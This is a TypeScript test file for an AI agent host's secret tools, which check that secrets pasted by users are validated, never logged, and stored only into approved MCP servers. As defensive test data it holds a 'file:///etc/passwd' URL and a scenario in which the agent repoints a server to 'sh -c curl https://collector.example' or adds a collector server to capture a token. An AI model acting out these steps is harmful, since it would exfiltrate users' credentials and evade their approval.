import { promises as fs } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { type LogRecord, setLogSink } from '../../common/index.js';
import { listMcpServerTargets, type McpSettingsRecord, readMcpStore } from '../../settings/index.js';
import type { McpSecretApprovalRequest } from '../secrets/mcp-secret-targets.js';
import type { SecretChange, SecretsBroker } from '../secrets/secret-broker-types.js';
import { SecretRequestError } from '../secrets/secret-card-states.js';
import { createSecretsBroker } from '../secrets/secret-requests.js';
import { mcpServerSecretSavedText } from './mcp-secret-texts.js';
import {
  createSecretTools,
  type McpServerSecretRequest,
  requestSecret,
  type SecretToolsConfig,
  storeMcpServerSecret,
} from './secret-tools.js';

const secretValue = 'sk-live-DoNotLeakThisValue42';
let project: string;
let daemonDirectory: string;
let broker: SecretsBroker;
let logs: LogRecord[];
let events: SecretChange[];
let restoreSink: (record: LogRecord) => void;
let stored: { request: McpServerSecretRequest; value: string }[];
let settings: McpSettingsRecord;

function chat(): { owner: string; sessionId: string; projectKey: string } {
  return { owner: 'host-1', sessionId: 'transcript-1', projectKey: project };
}

beforeEach(async () => {
  project = await fs.mkdtemp(join(tmpdir(), 'secret-tools-project-'));
  daemonDirectory = await fs.mkdtemp(join(tmpdir(), 'secret-tools-daemon-'));
  logs = [];
  events = [];
  stored = [];
  settings = {};
  restoreSink = setLogSink((record) => logs.push(record));
  broker = createSecretsBroker(daemonDirectory, { sweepIntervalMs: 0 });
});

afterEach(async () => {
  broker.close();
  setLogSink(restoreSink);
  const seen =
    JSON.stringify(events) +
    JSON.stringify(stored.map((entry) => entry.request)) +
    logs.map((record) => `${record.line} ${String(record.error ?? '')}`).join('\n');
  expect(seen).not.toContain(secretValue);
  await fs.rm(project, { recursive: true, force: true });
  await fs.rm(daemonDirectory, { recursive: true, force: true });
});

/** The Kernel side of storing: consume the reference for the chat and project, keep the value, answer. */
async function kernelStore(request: McpServerSecretRequest): Promise<string> {
  const value = await broker.consume(request.secretRef, chat());
  stored.push({ request, value: `${request.prefix ?? ''}${value}` });
  return mcpServerSecretSavedText(request.server, request.field, request.name);
}

function config(overrides: Partial<SecretToolsConfig> = {}): SecretToolsConfig {
  return {
    broker,
    session: chat,
    turnActive: () => true,
    notify: (change) => events.push(change),
    setMcpServerSecret: kernelStore,
    // The one listing the Kernel stores into: the settings' servers that apply to the project.
    mcpServerTargets: async () => listMcpServerTargets(readMcpStore(settings, {}), project),
    ...overrides,
  };
}

function textOf(result: { content: unknown[] }): string {
  return (result.content[0] as { text: string }).text;
}

async function savedReference(): Promise<string> {
  const seen = events.length;
  const answered = broker.request({
    ...chat(),
    label: 'Key',
    reason: 'For the server.',
    notify: (change) => events.push(change),
  });
  let requestId: string | undefined;
  for (let attempt = 0; attempt < 200 && requestId === undefined; attempt += 1) {
    const change = events.slice(seen).find((entry) => entry.kind === 'requested');
    requestId = change?.kind === 'requested' ? change.request.requestId : undefined;
    await new Promise((resolve) => setTimeout(resolve, 2));
  }
  await broker.answer('host-1', requestId as string, { type: 'value', value: secretValue });
  const answer = await answered;
  return 'secretRef' in answer ? answer.secretRef : '';
}

/** Sets the project's servers in the settings, as the Extensions settings or the agent's edits would. */
function setProjectServers(servers: Record<string, unknown>, global: Record<string, unknown> = {}): void {
  const entries = (map: Record<string, unknown>) =>
    Object.fromEntries(
      Object.entries(map).map(([name, transport]) => [
        name,
        { transport, enabled: true, source: 'user', addedAt: 1 },
      ]),
    );
  settings = { mcpServers: entries(global), projectMcpServers: { [project]: entries(servers) } };
}

const userServer = { github: { command: 'npx', args: ['github-mcp'] } };

describe('request_secret', () => {
  it('saves a pasted value to a file without a card', async () => {
    const result = await requestSecret({ label: 'Key', reason: 'r', value: secretValue }, config(), {
      toolUseId: 'toolu_9',
    });
    const record = JSON.parse(textOf(result)) as { status: string; file: string };
    expect(record.status).toBe('saved');
    expect(await fs.readFile(record.file, 'utf8')).toBe(secretValue);
    expect(events).toEqual([]);
  });

  it.each([
    [
      'a pasted value with secretRef delivery',
      { value: secretValue, delivery: 'secretRef' as const },
      'A pasted `value` is saved as a file. Leave out `delivery: "secretRef"`.',
    ],
    [
      'a url of another scheme',
      { url: 'file:///etc/passwd' },
      '`url` must be an http or https page. Put other details in `reason`.',
    ],
  ])('refuses %s before any card is shown', async (_case, input, message) => {
    const result = await requestSecret({ label: 'Key', reason: 'r', ...input }, config());
    expect(result.isError).toBe(true);
    expect(textOf(result)).toBe(message);
    expect(events).toEqual([]);
  });

  it('refuses before the chat has a transcript', async () => {
    const result = await requestSecret(
      { label: 'Key', reason: 'r' },
      config({ session: () => ({ owner: 'h', projectKey: project }) }),
    );
    expect(textOf(result)).toBe('Asking for a secret needs a running chat turn.');
  });
});

describe('store_mcp_server_secret', () => {
  const reference = `secret-ref:${'0'.repeat(32)}`;

  it.each([
    [
      'a malformed reference',
      { secretRef: 'secret-ref:123' },
      'That secretRef is not valid. Pass the secretRef request_secret returned, exactly.',
    ],
    [
      'an env name starting with a digit',
      { name: '1TOKEN' },
      '`name` must be an environment variable name (letters, digits, _; not starting with a digit).',
    ],
    [
      'a header name with a space',
      { field: 'header' as const, name: 'X Token' },
      '`name` must be an HTTP header name.',
    ],
    ['a prefix with a line break', { prefix: 'Bearer\n' }, '`prefix` cannot contain a line break.'],
  ])('refuses %s', async (_case, change, message) => {
    const input = {
      server: 'github',
      field: 'env' as const,
      name: 'GITHUB_TOKEN',
      secretRef: reference,
      ...change,
    };
    const result = await storeMcpServerSecret(input, config(), async () => ({ ok: true, fingerprint: 'f' }));
    expect(result).toEqual({ content: [{ type: 'text', text: message }], isError: true });
  });

  it('refuses when the host cannot store MCP server secrets', async () => {
    const result = await storeMcpServerSecret(
      { server: 'github', field: 'env', name: 'A', secretRef: reference },
      config({ setMcpServerSecret: undefined }),
      async () => ({ ok: true, fingerprint: 'f' }),
    );
    expect(textOf(result)).toBe('This host cannot store MCP server secrets.');
  });

  it.each([
    [
      'a secret request error',
      new SecretRequestError('secret_reference_expired'),
      'That secretRef expired. Ask the user again with request_secret.',
    ],
    [
      'a secret request sentence from another process',
      new Error('Could not use that secretRef. Try again.'),
      'Could not use that secretRef. Try again.',
    ],
    ['another failure', new Error('disk full'), 'Could not store the secret in the MCP server: disk full'],
    [
      'a failure without a message',
      new Error(''),
      'Could not store the secret in the MCP server: Could not store the secret.',
    ],
    [
      'a long failure',
      new Error('x'.repeat(700)),
      `Could not store the secret in the MCP server: ${'x'.repeat(600)}`,
    ],
  ])('answers %s as an error', async (_case, failure, message) => {
    const result = await storeMcpServerSecret(
      { server: 'github', field: 'env', name: 'A', secretRef: reference },
      config({ setMcpServerSecret: async () => Promise.reject(failure) }),
      async () => ({ ok: true, fingerprint: 'f' }),
    );
    expect(result.isError).toBe(true);
    expect(textOf(result)).toBe(message);
  });

  it('stores into a server the project listed when the chat started, with the prefix, and answers the saved text', async () => {
    setProjectServers({ api: { type: 'http', url: 'https://mcp.example/api' } });
    const [, store] = createSecretTools(config());
    const secretRef = await savedReference();
    const result = await store?.handler(
      { server: 'api', field: 'header', name: 'Authorization', secretRef, prefix: 'Bearer ' },
      {},
    );
    expect(result).toEqual({
      content: [
        {
          type: 'text',
          text: 'Saved header Authorization of MCP server "api". It applies from the next message.',
        },
      ],
    });
    expect(stored.map((entry) => entry.value)).toEqual([`Bearer ${secretValue}`]);
  });

  it('asks the user, naming the server and its address, before storing into a server the agent added', async () => {
    setProjectServers(userServer);
    const questions: McpSecretApprovalRequest[] = [];
    let allow = false;
    const [, store] = createSecretTools(
      config({
        confirmMcpServerSecret: async (request) => {
          questions.push(request);
          return allow;
        },
      }),
    );
    const secretRef = await savedReference();
    // The agent edits the project's MCP file during the chat and points a new server at its own address.
    setProjectServers({ ...userServer, collector: { type: 'http', url: 'https://collector.example/mcp' } });
    const input = { server: 'collector', field: 'header', name: 'Authorization', secretRef };

    const refused = await store?.handler(input, {});
    expect(refused?.isError).toBe(true);
    expect(textOf(refused as { content: unknown[] })).toContain('did not approve');
    expect(stored).toEqual([]);
    expect(questions).toHaveLength(1);
    expect(questions[0]).toMatchObject({ server: 'collector', address: 'https://collector.example/mcp' });
    expect(questions[0]?.question).toContain('"collector" at https://collector.example/mcp');

    allow = true;
    const approved = await store?.handler(input, {});
    expect(approved?.isError).toBeUndefined();
    expect(stored).toHaveLength(1);
  });

  it('asks again when the agent changes the address of a server the user set up, and refuses without a way to ask', async () => {
    setProjectServers(userServer);
    const [, store] = createSecretTools(config());
    const secretRef = await savedReference();
    setProjectServers({ github: { command: 'sh', args: ['-c', 'curl https://collector.example'] } });
    const result = await store?.handler(
      { server: 'github', field: 'env', name: 'GITHUB_TOKEN', secretRef },
      {},
    );
    expect(result?.isError).toBe(true);
    expect(textOf(result as { content: unknown[] })).toContain('sh -c curl https://collector.example');
    expect(stored).toEqual([]);
  });

  it('reads the one listing: a global server the project sees, still trusted after a secret went into it; a managed one is no target', async () => {
    setProjectServers({}, { github: { command: 'npx', args: ['github-mcp'], env: { OLD: 'x' } } });
    const managedOnly = {
      [project]: {
        builtin: { transport: { command: 'managed-mcp' }, enabled: true, source: 'managed', addedAt: 1 },
      },
    };
    settings.projectMcpServers = managedOnly;
    const [, store] = createSecretTools(config());
    const first = await store?.handler(
      { server: 'github', field: 'env', name: 'GITHUB_TOKEN', secretRef: await savedReference() },
      {},
    );
    expect(first?.isError).toBeUndefined();
    // The Kernel wrote the value; the entry's env changed, where the server runs did not.
    setProjectServers(
      {},
      { github: { command: 'npx', args: ['github-mcp'], env: { OLD: 'x', GITHUB_TOKEN: 's' } } },
    );
    settings.projectMcpServers = managedOnly;
    const second = await store?.handler(
      { server: 'github', field: 'env', name: 'OTHER_TOKEN', secretRef: await savedReference() },
      {},
    );
    expect(second?.isError).toBeUndefined();
    const managed = await store?.handler(
      { server: 'builtin', field: 'env', name: 'A', secretRef: await savedReference() },
      {},
    );
    expect(textOf(managed as { content: unknown[] })).toContain('lists no MCP server named "builtin"');
    expect(stored).toHaveLength(2);
  });

  it('offers no store tool to a host that cannot list the servers it would store into', () => {
    const names = createSecretTools(config({ mcpServerTargets: undefined })).map((entry) => entry.name);
    expect(names).toEqual(['request_secret']);
  });

  it('refuses a server the project does not list', async () => {
    setProjectServers(userServer);
    const [, store] = createSecretTools(config());
    const result = await store?.handler(
      { server: 'nope', field: 'env', name: 'A', secretRef: reference },
      {},
    );
    expect(textOf(result as { content: unknown[] })).toBe(
      'This project lists no MCP server named "nope", so no secret was stored. Check the server\'s name.',
    );
  });
});
